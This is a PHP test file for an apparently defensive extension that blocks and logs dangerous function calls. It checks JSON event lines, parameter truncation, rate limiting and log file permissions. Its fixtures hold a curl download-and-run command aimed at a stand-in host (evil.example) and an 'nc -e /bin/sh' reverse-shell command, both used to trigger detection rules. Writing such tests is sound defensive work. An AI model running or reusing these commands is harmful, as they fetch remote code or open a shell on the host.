--TEST--
Events: every line is one JSON object with the process and request fields; a block is one event and nothing in PHP's error log; parameters cut or left out by the settings; the rate limit drops and counts; the file is created with mode 0640
--EXTENSIONS--
tavo
--INI--
tavo.enabled=0
--FILE--
<?php
require __DIR__ . '/log.inc';
require __DIR__ . '/child.inc';
$d = tavo_workdir('021');
$attack = "exec('true || curl -s http://evil.example/x');";

/* [name, SAPI, settings, code, query]: each runs in a fresh child. */
$cases = [
    ['a block in the CLI', 'cli', [], "<?php $attack", ''],
    ['a block in php-cgi', 'cgi', [], "<?php $attack", 'a=1&b=' . str_repeat('q', 600)],
    ['log-only: the match only', 'cli', ['tavo.log_only' => '1'], "<?php exec('echo benign'); $attack", ''],
    ['parameters cut to 10 bytes', 'cli', ['tavo.event_param_bytes' => '10'], "<?php $attack", ''],
    ['parameters left out', 'cli', ['tavo.event_params' => '0'], "<?php $attack", ''],
    // Three parameters of 2000 control characters (each kept to 1024 bytes
    // and written as six): more than one line holds; the line is cut at a
    // whole value and stays one JSON object.
    ['a line longer than its buffer', 'cli', ['tavo.event_param_bytes' => '1024'],
     "<?php proc_open('nc -e /bin/sh 127.0.0.1 9', [str_repeat(\"\\x03\", 2000)], \$p, str_repeat(\"\\x01\", 2000), "
     . "['A' => str_repeat(\"\\x02\", 2000)]);", ''],
    // The five start early in a second of the monotonic clock, so that they
    // all fall into one second of the limit.
    ['3 a second: 5 blocks, a pause, 1', 'cli', ['tavo.event_rate' => '3'],
     '<?php while (hrtime(true) % 1000000000 > 400000000 || hrtime(true) % 1000000000 < 50000000) usleep(5000); '
     . 'for ($i = 0; $i < 5; $i++) { ' . $attack . ' } sleep(1); ' . $attack, ''],
];
foreach ($cases as [$name, $sapi, $ini, $code, $query]) {
    $log = "$d/php.log";
    @unlink($log);
    @unlink("$log.events");
    $script = "$d/www/page.php";
    if ($sapi === 'cgi') {
        tavo_cgi($script, $code, $ini, $log, $query);
    } else {
        tavo_cli($script, $code, $ini, $log);
    }
    echo "== $name\n";
    $events = tavo_events("$log.events");
    foreach ($events as $e) {
        if ($e['event'] === 'load') {
            continue;
        }
        if ($e['event'] === 'NOT AN EVENT') {
            echo "NOT AN EVENT: {$e['message']}\n";
            continue;
        }
        $same_process = $e['pid'] > 0 && $e['uid'] === (function_exists('posix_getuid') ? posix_getuid() : 0) && $e['host'] === gethostname();
        printf("%s %s %s() rule %d (%s) action %s mode %s, sapi %s, %s %s %s (uri %d bytes)%s%s\n",
               $e['event'], basename($e['script']), $e['function'], $e['rule'], $e['info'], $e['action'],
               $e['mode'], $e['sapi'], $e['server'] ?: '-', $e['method'] ?: '-', substr($e['uri'], 0, 12) ?: '-',
               strlen($e['uri']), $same_process ? '' : ' WRONG PROCESS FIELDS',
               isset($e['dropped']) ? ", dropped {$e['dropped']}" : '');
        $params = $e['params'] ?? null;
        if ($params !== null && strlen(json_encode($params)) > 2000) {
            $lines = file("$log.events");
            printf("  %d parameters, the last cut: %s, the line within 16384 bytes: %s\n", count($params),
                   str_ends_with(end($params), '...') ? 'yes' : 'no', strlen(end($lines)) <= 16384 ? 'yes' : 'no');
        } else {
            echo '  ', json_encode($params), ' ', json_encode($e['param_lengths'] ?? null), "\n";
        }
    }
    printf("  event log mode %o, %d module lines in PHP's error log\n", fileperms("$log.events") & 0777,
           count(tavo_error_log_lines($log)));
}
tavo_rmtree($d);
?>
--EXPECT--
== a block in the CLI
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cli, - - - (uri 0 bytes)
  ["true || curl -s http:\/\/evil.example\/x"] null
  event log mode 640, 0 module lines in PHP's error log
== a block in php-cgi
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cgi-fcgi, localhost GET /page.php?a= (uri 515 bytes)
  ["true || curl -s http:\/\/evil.example\/x"] null
  event log mode 640, 0 module lines in PHP's error log
== log-only: the match only
log_only page.php exec() rule 1001 (download and run via exec) action log mode log_only, sapi cli, - - - (uri 0 bytes)
  ["true || curl -s http:\/\/evil.example\/x"] null
  event log mode 640, 0 module lines in PHP's error log
== parameters cut to 10 bytes
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cli, - - - (uri 0 bytes)
  ["true || cu..."] null
  event log mode 640, 0 module lines in PHP's error log
== parameters left out
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cli, - - - (uri 0 bytes)
  null [37]
  event log mode 640, 0 module lines in PHP's error log
== a line longer than its buffer
block page.php proc_open() rule 1051 (reverse shell via proc_open) action block mode block, sapi cli, - - - (uri 0 bytes)
  5 parameters, the last cut: yes, the line within 16384 bytes: yes
  event log mode 640, 0 module lines in PHP's error log
== 3 a second: 5 blocks, a pause, 1
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cli, - - - (uri 0 bytes)
  ["true || curl -s http:\/\/evil.example\/x"] null
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cli, - - - (uri 0 bytes)
  ["true || curl -s http:\/\/evil.example\/x"] null
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cli, - - - (uri 0 bytes)
  ["true || curl -s http:\/\/evil.example\/x"] null
block page.php exec() rule 1001 (download and run via exec) action block mode block, sapi cli, - - - (uri 0 bytes), dropped 2
  ["true || curl -s http:\/\/evil.example\/x"] null
  event log mode 640, 0 module lines in PHP's error log
